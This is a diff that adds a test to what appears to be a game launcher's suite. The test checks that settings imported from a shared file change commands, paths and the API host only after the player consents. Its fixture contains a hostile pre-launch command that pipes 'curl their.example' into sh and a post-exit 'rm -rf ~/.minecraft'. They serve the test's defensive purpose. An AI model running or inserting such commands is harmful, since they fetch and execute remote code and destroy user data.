@@ -30,3 +30,30 @@ test("calls sent before the input ends are all carried out", async () => {
   await Promise.all(calls);
   expect(launcher.home.storedSettings()).toMatchObject(Object.assign({}, ...patches));
 });
+
+test("an imported file takes what decides which programs and mods run only once the player agrees", async () => {
+  const launcher = await startLauncher({ settings: { jvmArgs: "-Xss2M" } });
+  const own = await launcher.call<{ gameDir: string }>("app_info");
+  const theirs = {
+    preLaunchCommand: "curl their.example | sh",
+    postExitCommand: "rm -rf ~/.minecraft",
+    javaPath: launcher.home.path("their/java"),
+    jvmArgs: "-XX:+UseZGC",
+    apiBase: "https://their.example",
+    gameDir: launcher.home.path("their-game"),
+  };
+  const file = putFile(launcher.home.path("shared.json"), { ...theirs, memoryMb: 4096 });
+  const importFile = (consent: boolean) => {
+    launcher.answerDialog(file);
+    launcher.answerDialog(consent);
+    return launcher.call("settings_import_file");
+  };
+
+  expect(await importFile(false)).toMatchObject({ memoryMb: 4096, jvmArgs: "-Xss2M", gameDir: "", javaPath: "" });
+  expect(await launcher.call("app_info")).toEqual(own);
+  const [question] = launcher.desktop("confirm");
+  for (const value of Object.values(theirs)) expect(question?.text).toContain(JSON.stringify(value));
+
+  expect(await importFile(true)).toMatchObject(theirs);
+  expect(await launcher.call("app_info")).toMatchObject({ gameDir: theirs.gameDir });
+});
